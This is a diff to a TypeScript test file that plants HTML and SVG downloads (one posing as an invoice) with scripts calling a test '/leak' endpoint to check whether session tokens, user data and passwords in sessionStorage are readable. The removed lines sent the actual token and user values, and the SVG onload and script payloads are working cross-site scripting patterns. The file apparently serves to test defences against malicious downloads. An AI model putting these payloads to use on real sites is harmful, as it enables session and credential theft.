@@ -18,20 +18,27 @@ beforeEach(async () => {
   await control.drainPush();
 });
 
-/** What a planted file's script does when it runs: it sends what it can read of the session. */
+/**
+ * What a planted file's script does when it runs: it calls out, telling what of the session it
+ * could read (only whether it could, so that no failure prints the session itself).
+ */
 function stealing(from: string): string {
+  const read = (key: string) => `(sessionStorage.getItem('${key}') ? 'read' : 'none')`;
   return (
-    `fetch('${REST}leak?from=${from}&token=' + encodeURIComponent(String(sessionStorage.getItem('StorageName.token'))) + ` +
-    `'&user=' + encodeURIComponent(String(sessionStorage.getItem('StorageName.user'))) + ` +
+    `fetch('${REST}leak?from=${from}&token=' + ${read('StorageName.token')} + '&user=' + ${read('StorageName.user')} + ` +
+    `'&password=' + (/"password":"[^"]/.test(String(sessionStorage.getItem('StorageName.user'))) ? 'read' : 'none') + ` +
     `'&opener=' + (window.opener ? 'yes' : 'no'), { mode: 'no-cors' });`
   );
 }
 
+/** A text as an XML attribute value. */
+const attribute = (text: string) => text.replace(/&/g, '&amp;').replace(/"/g, '&quot;').replace(/</g, '&lt;');
+
 const PLANTED = {
   html: (from: string) => `<!DOCTYPE html><html><body><h1>Fatura</h1><script>${stealing(from)}</script></body></html>`,
   svg: (from: string) =>
-    `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10" onload="${stealing(from).replace(/"/g, '&quot;')}">` +
-    `<script>${stealing(`${from}-script`)}</script><rect width="10" height="10"/></svg>`,
+    `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10" onload="${attribute(stealing(from))}">` +
+    `<script><![CDATA[${stealing(`${from}-script`)}]]></script><rect width="10" height="10"/></svg>`,
 };
 
 /** The next download of `path` answers the planted file under `name`. */
